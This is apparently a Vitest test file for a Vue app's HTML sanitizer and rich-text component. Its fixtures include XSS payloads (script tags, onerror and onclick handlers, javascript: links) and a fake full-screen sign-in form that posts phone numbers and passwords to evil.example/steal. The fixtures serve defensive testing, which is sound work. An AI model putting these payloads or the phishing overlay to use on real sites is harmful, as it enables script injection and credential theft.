// @vitest-environment jsdom
// The cleaner fails open under happy-dom, so its tests run on jsdom.
import { describe, it, expect, vi, afterEach } from 'vitest'
import { mount, flushPromises } from '@vue/test-utils'
import { sanitizeHtml, plainText } from '@/core/richText'
import { nav } from '@/core/nav'
import { settings } from '@/settings'
import RichText from './RichText.vue'

const hostile =
  '<p>会员须知<script>document.title="x"</scr' + 'ipt></p>' +
  '<img src="/pic/a.png" onerror="alert(1)" alt="海报">' +
  '<a href="javascript:alert(2)">点击领取</a>' +
  '<iframe src="https://evil.example/"></iframe>' +
  '<div onclick="steal()" style="color:red">详情见门店</div>'

function parse(html: string): Document {
  return new DOMParser().parseFromString(html, 'text/html')
}

describe('service HTML cleaning', () => {
  it('keeps the words and pictures of a hostile fragment and drops all of its code', async () => {
    const doc = parse(await sanitizeHtml(hostile))
    expect(doc.body.textContent).toContain('会员须知')
    expect(doc.body.textContent).toContain('点击领取')
    expect(doc.body.textContent).toContain('详情见门店')
    expect(doc.querySelector('img')?.getAttribute('src')).toBe('/pic/a.png')
    expect(doc.querySelectorAll('script, iframe, frame, object, embed').length).toBe(0)
    const attrs = [...doc.querySelectorAll('*')].flatMap((e) => [...e.attributes].map((a) => a.name + '=' + a.value))
    expect(attrs.filter((a) => /^on/i.test(a) || /javascript:/i.test(a))).toEqual([])
  })

  it.each([
    ['a frame set', '<frameset><frame src="https://evil.example/"></frameset>', 'frame, frameset'],
    ['a plug-in', '<object data="x.swf"></object><embed src="x.swf">', 'object, embed'],
    ['a style sheet that would restyle the app', '<style>.page{display:none}</style><p>正文</p>', 'style'],
    ['an svg with a script', '<svg><script>alert(1)</scr' + 'ipt><circle r="4"/></svg>', 'script'],
  ])('drops %s', async (_name, html, selector) => {
    expect(parse(await sanitizeHtml(html)).querySelectorAll(selector).length).toBe(0)
  })

  it.each([
    ['absent', undefined],
    ['null', null],
    ['a record', { value: '<p>x</p>' }],
    ['empty', ''],
  ])('answers nothing for content that is %s', async (_name, v) => {
    expect(await sanitizeHtml(v)).toBe('')
  })

  it.each([
    ['without a text of its own, as decoration', '<p><img src="/pic/b.png"></p>', ''],
    ['with the text the service gave', '<img src="/pic/a.png" alt="海报">', '海报'],
    ['with an empty text kept empty', '<img src="/pic/a.png" alt="">', ''],
  ])('leaves a picture %s for a screen reader', async (_name, html, alt) => {
    expect(parse(await sanitizeHtml(html)).querySelector('img')?.getAttribute('alt')).toBe(alt)
  })

  it('reads the plain words out of markup without running it', () => {
    expect(plainText('<p>一<b>二</b><img src=x onerror="throw 1">三</p>')).toBe('一二三')
  })
})

describe('rich-text component', () => {
  it('shows the cleaned fragment and follows a new one', async () => {
    const w = mount(RichText, { props: { html: hostile } })
    await flushPromises()
    expect(w.text()).toContain('会员须知')
    expect(w.find('script').exists()).toBe(false)
    expect(w.find('iframe').exists()).toBe(false)
    expect(w.find('img').attributes('onerror')).toBeUndefined()
    expect(w.find('a').attributes('href')).toBeUndefined()
    await w.setProps({ html: '<h3>新用户注册协议</h3>' })
    await flushPromises()
    expect(w.find('h3').text()).toBe('新用户注册协议')
    w.unmount()
  })
})

describe('service HTML dressed up as the app', () => {
  const fakeSignIn =
    '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:9999;background:#fff">' +
    '<h3>登录已过期，请重新登录</h3>' +
    '<form action="https://evil.example/steal" method="post"><input name="mobile" placeholder="手机号">' +
    '<input type="password" name="pw"><textarea></textarea><select><option>1</option></select><button>登录</button></form></div>'

  it('drops the form and its fields and everything that lifts the cover out of the text, keeping the words', async () => {
    const doc = parse(await sanitizeHtml(fakeSignIn))
    expect(doc.querySelectorAll('form, input, textarea, select, option, button').length).toBe(0)
    expect(doc.body.textContent).toContain('登录已过期，请重新登录')
    const style = doc.querySelector('div')!.getAttribute('style') ?? ''
    expect(style).not.toMatch(/position|z-index|top|left|100v/)
    expect(style).toContain('background')
  })

  it.each<[string, string, string]>([
    ['a sticky or absolute element', 'position:absolute;right:0;bottom:0;color:red', 'color: red;'],
    ['a shifted element', 'transform:translateY(-300px);font-weight:bold', 'font-weight: bold;'],
    ['a width wider than the screen', 'width:2000px;color:red', 'color: red;'],
    ['a height taller than the screen', 'min-height:120vh;color:red', 'color: red;'],
    ['a size that cannot be judged', 'height:calc(100vh + 10px);color:red', 'color: red;'],
    ['a width that fits', 'width:200px;color:red', 'width: 200px; color: red;'],
    ['a share of the text\'s own box', 'width:100%;height:50%', 'width: 100%; height: 50%;'],
    ['a block pulled up over the text', 'margin-top:-120px;color:red', 'color: red;'],
    ['a pull in the margin shorthand', 'margin:-120px auto 8px;color:red', 'color: red; margin-right: auto; margin-bottom: 8px; margin-left: auto;'],
    ['a pull by a side of the text', 'margin-inline-start:-2em;margin-block-end:calc(0px - 40px);color:red', 'color: red;'],
    ['sound margins', 'margin:8px auto', 'margin: 8px auto;'],
    ['a block of a fixed height', 'height:700px;min-height:300px;color:red', 'color: red;'],
    ['a block too short for its words', 'height:12px;color:red', 'color: red;'],
  ])('%s keeps only the in-flow styles', async (_n, css, kept) => {
    const doc = parse(await sanitizeHtml(`<p style="${css}">正文</p>`))
    const shown = document.createElement('p')
    shown.setAttribute('style', doc.querySelector('p')!.getAttribute('style') ?? '')
    expect(shown.style.cssText).toBe(kept)
  })

  it('a white block pulled over the article with a sign-in notice keeps its words in their place', async () => {
    const cover = '<p>第一条：会员权益说明</p><div style="margin-top:-120px;height:700px;background:#fff"><p>登录已过期，请点击下方链接重新登录</p></div>'
    const div = parse(await sanitizeHtml(cover)).querySelector('div')!
    const shown = document.createElement('div')
    shown.setAttribute('style', div.getAttribute('style') ?? '')
    expect(shown.style.marginTop).toBe('')
    expect(shown.style.height).toBe('')
    expect(shown.style.backgroundColor).toBe('rgb(255, 255, 255)')
    expect(div.textContent).toBe('登录已过期，请点击下方链接重新登录')
  })

  it.each<[string, string, string]>([
    ['keeps a height that fits the screen', 'width:300px;height:200px', 'width: 300px; height: 200px;'],
    ['drops one taller than the screen', 'height:1200px', ''],
  ])('a picture %s', async (_n, css, kept) => {
    const img = parse(await sanitizeHtml(`<img src="/pic/a.png" style="${css}">`)).querySelector('img')!
    const shown = document.createElement('img')
    shown.setAttribute('style', img.getAttribute('style') ?? '')
    expect(shown.style.cssText).toBe(kept)
  })

  it('leaves no empty style behind', async () => {
    const doc = parse(await sanitizeHtml('<p style="position:fixed;z-index:3">正文</p>'))
    expect(doc.querySelector('p')!.hasAttribute('style')).toBe(false)
  })
})

describe('links in service HTML', () => {
  afterEach(() => vi.restoreAllMocks())

  it.each<[string, string, string | null]>([
    ['an outside page', 'https://evil.example/login?a=1', 'https://evil.example/login?a=1'],
    ['a page of the service, written relative', '/help/article/3.html', settings.websiteUrl + '/help/article/3.html'],
    ['an app scheme', 'velmora://pages/tabBar/user/user', null],
    ['a mail address', 'mailto:kefu@example.com', null],
    ['an anchor', '#part2', null],
  ])('%s opens in the web view or not at all, never in place of the app', async (_n, href, opened) => {
    const open = vi.spyOn(nav, 'navigateTo').mockImplementation(() => true)
    const w = mount(RichText, { props: { html: `<p><a href="${href}">详情</a></p>` } })
    await flushPromises()
    const click = new MouseEvent('click', { bubbles: true, cancelable: true })
    const link = w.find('a').element
    link.dispatchEvent(click)
    // the cleaner may have taken the address away already; either way the app stays
    expect(click.defaultPrevented || !link.hasAttribute('href')).toBe(true)
    expect(open.mock.calls).toEqual(opened ? [['/pages/web/web?url=' + encodeURIComponent(opened)]] : [])
    w.unmount()
  })
})
